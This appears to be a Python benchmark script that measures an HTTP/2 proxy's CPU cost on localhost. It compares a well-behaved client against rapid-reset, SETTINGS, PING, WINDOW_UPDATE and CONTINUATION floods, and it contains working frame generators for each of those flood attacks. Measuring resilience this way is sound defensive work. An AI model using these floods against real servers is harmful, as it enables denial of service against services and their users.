#!/usr/bin/env python3
"""The HTTP/2 floods against a well-behaved client at the same byte rate, in the proxy's CPU.

Usage: h2_flood.py PORT PID [RATE_BYTES_PER_S] [SECONDS]

Against 127.0.0.1:PORT (plain, HTTP/2 with prior knowledge), each case sends its frames at
RATE bytes a second for SECONDS: the well-behaved client (GET /small.txt on up to 100 streams at
once, the answers read and the connection window given back), then each flood (rapid reset,
SETTINGS, PING, WINDOW_UPDATE, CONTINUATION). A flood the proxy ends with GOAWAY is sent again
on a new connection, as an attacker would; the bytes written count, those the proxy refused with
its close do not. The CPU time of process PID (all its threads, from /proc/PID/task/*/schedstat,
nanoseconds) is read before and after each case. Prints one line per case, "name bytes cpu_ms
ratio", the ratio being the case's CPU per byte over the well-behaved client's. Needs Debian's
python3-hpack (it comes with python3-h2).
"""
import os
import socket
import struct
import sys
import time

import hpack

PREFACE = b"PRI * HTTP/2.0\r\n\r\nSM\r\n\r\n"
DATA, HEADERS, RST_STREAM, SETTINGS, PING, GOAWAY, WINDOW_UPDATE, CONTINUATION = 0, 1, 3, 4, 6, 7, 8, 9
END_STREAM, ACK, END_HEADERS = 0x1, 0x1, 0x4
# The pacing: bytes go out in ticks, each tick's share of the rate.
TICK = 0.01
STREAMS_AT_ONCE = 100
WINDOW_RETURN_AT = 16384


def frame(kind, flags, sid, payload=b""):
    return struct.pack(">I", len(payload))[1:] + bytes([kind, flags]) + struct.pack(">I", sid) + payload


def request_block(conn, path):
    """A request's header block; from the second on every field is in the dynamic table, so the
    block stays the same and is made once."""
    if conn.steady_block is not None:
        return conn.steady_block
    block = conn.encoder.encode([(":method", "GET"), (":scheme", "http"), (":authority", "localhost"),
                                 (":path", path)])
    if conn.blocks_made:
        conn.steady_block = block
    conn.blocks_made += 1
    return block


def cpu_ns(pid):
    total = 0
    for task in os.listdir(f"/proc/{pid}/task"):
        try:
            with open(f"/proc/{pid}/task/{task}/schedstat") as f:
                total += int(f.read().split()[0])
        except (FileNotFoundError, ProcessLookupError):
            pass
    return total


class Connection:
    """One client connection: non-blocking writes of what the case makes, frames read back."""

    def __init__(self, port):
        self.sock = socket.create_connection(("127.0.0.1", port), timeout=5)
        self.sock.setblocking(False)
        self.encoder = hpack.Encoder()
        self.blocks_made = 0
        self.steady_block = None
        self.inbox = b""
        self.outbox = PREFACE + frame(SETTINGS, 0, 0)
        self.closed = False
        self.written = 0
        self.state = {}  # the case's, for this connection

    def write(self):
        while self.outbox and not self.closed:
            try:
                n = self.sock.send(self.outbox)
            except BlockingIOError:
                return
            except OSError:
                self.closed = True
                return
            self.written += n
            self.outbox = self.outbox[n:]

    def frames(self):
        """The frames that have come, as (type, flags, stream, payload); sets closed at the end."""
        while not self.closed:
            try:
                data = self.sock.recv(1 << 16)
            except BlockingIOError:
                break
            except OSError:
                self.closed = True
                break
            if not data:
                self.closed = True
                break
            self.inbox += data
        out = []
        at, data = 0, self.inbox
        while len(data) - at >= 9:
            length = int.from_bytes(data[at:at + 3], "big")
            if len(data) - at < 9 + length:
                break
            sid = int.from_bytes(data[at + 5:at + 9], "big") & 0x7FFFFFFF
            out.append((data[at + 3], data[at + 4], sid, data[at + 9:at + 9 + length]))
            at += 9 + length
        self.inbox = data[at:]
        # A client acknowledges the server's SETTINGS, whatever else it does.
        for kind, flags, _, _ in out:
            if kind == SETTINGS and not flags & ACK:
                self.outbox += frame(SETTINGS, ACK, 0)
            if kind == GOAWAY:
                self.closed = True
        return out

    def close(self):
        self.sock.close()


class Browse:
    """The well-behaved client: requests as a browser sends them, its answers read."""

    parallel = 4

    def __init__(self, path):
        self.path = path
        self.answered = 0

    def make(self, conn, budget):
        state = conn.state
        opened = state.setdefault("open", set())
        out = b""
        while len(out) < budget and len(opened) < STREAMS_AT_ONCE:
            sid = state.get("sid", 1)
            state["sid"] = sid + 2
            opened.add(sid)
            out += frame(HEADERS, END_STREAM | END_HEADERS, sid, request_block(conn, self.path))
        return out

    def take(self, conn, frames):
        state = conn.state
        opened = state.setdefault("open", set())
        credit = state.get("credit", 0)
        for kind, flags, sid, payload in frames:
            if kind == DATA:
                credit += len(payload)
            if kind in (DATA, HEADERS) and flags & END_STREAM and sid in opened:
                opened.discard(sid)
                self.answered += 1
            if kind == RST_STREAM:
                opened.discard(sid)
        if credit >= WINDOW_RETURN_AT:
            conn.outbox += frame(WINDOW_UPDATE, 0, 0, struct.pack(">I", credit))
            credit = 0
        state["credit"] = credit


class Flood:
    """Frames made by make_one(conn, state) as fast as the rate allows, over several connections,
    each replaced when the proxy ends it; the answers are read and dropped."""

    parallel = 8

    def __init__(self, make_one):
        self.make_one = make_one
        self.answered = 0

    def make(self, conn, budget):
        out = b""
        while len(out) < budget:
            out += self.make_one(conn, conn.state)
        return out

    def take(self, conn, frames):
        pass


def rapid_reset(conn, state):
    sid = state.get("sid", 1)
    state["sid"] = sid + 2
    return (frame(HEADERS, END_STREAM | END_HEADERS, sid, request_block(conn, "/small.txt")) +
            frame(RST_STREAM, 0, sid, struct.pack(">I", 0x8)))


def settings_flood(conn, state):
    return frame(SETTINGS, 0, 0, struct.pack(">HI", 0x4, 65535))


def ping_flood(conn, state):
    return frame(PING, 0, 0, b"12345678")


def window_update_flood(conn, state):
    return frame(WINDOW_UPDATE, 0, 0, struct.pack(">I", 1))


def continuation_flood(conn, state):
    # One header block that never ends, in empty fragments: the count is what the proxy bounds.
    if "begun" not in state:
        state["begun"] = True
        return frame(HEADERS, END_STREAM, 1, request_block(conn, "/small.txt")[:2])
    return frame(CONTINUATION, 0, 1)


def run_case(port, pid, case, rate, seconds):
    """Sends the case's frames at rate for seconds; returns (bytes written, CPU ns of pid)."""
    conns = [Connection(port) for _ in range(case.parallel)]
    written = 0
    start = time.monotonic()
    cpu_start = cpu_ns(pid)
    while time.monotonic() - start < seconds:
        for i, conn in enumerate(conns):
            if conn.closed:
                written += conn.written
                conn.close()
                conns[i] = Connection(port)
        queued = sum(conn.written + len(conn.outbox) for conn in conns)
        allowed = rate * (time.monotonic() - start) - (written + queued)
        idle = [conn for conn in conns if not conn.outbox]
        for conn in idle:
            if allowed > 0:
                conn.outbox += case.make(conn, int(allowed / len(idle)) + 1)
        for conn in conns:
            conn.write()
            case.take(conn, conn.frames())
            conn.write()
        time.sleep(TICK)
    # What the proxy still does with the last bytes counts too.
    settle_end = time.monotonic() + 0.2
    while time.monotonic() < settle_end:
        for conn in conns:
            case.take(conn, conn.frames())
            conn.write()
        time.sleep(TICK)
    cpu = cpu_ns(pid) - cpu_start
    for conn in conns:
        written += conn.written
        conn.close()
    return written, cpu


CASES = [
    ("well-behaved (GET, 100 streams)", lambda: Browse("/small.txt")),
    ("rapid reset", lambda: Flood(rapid_reset)),
    ("SETTINGS flood", lambda: Flood(settings_flood)),
    ("PING flood", lambda: Flood(ping_flood)),
    ("WINDOW_UPDATE flood", lambda: Flood(window_update_flood)),
    ("CONTINUATION flood", lambda: Flood(continuation_flood)),
]


def main():
    if len(sys.argv) < 3:
        sys.exit(__doc__)
    port, pid = int(sys.argv[1]), int(sys.argv[2])
    rate = float(sys.argv[3]) if len(sys.argv) > 3 else 128 * 1024
    seconds = float(sys.argv[4]) if len(sys.argv) > 4 else 4.0
    reference = None
    for name, make in CASES:
        case = make()
        written, cpu = run_case(port, pid, case, rate, seconds)
        per_byte = cpu / max(written, 1)
        if reference is None:
            reference = per_byte
            if case.answered == 0:
                sys.exit("h2 flood: the well-behaved client got no answer")
        print(f"{name}\t{written}\t{cpu / 1e6:.1f}\t{per_byte / reference:.2f}", flush=True)


if __name__ == "__main__":
    try:
        main()
    except OSError as error:
        sys.exit(f"h2 flood: {error}")
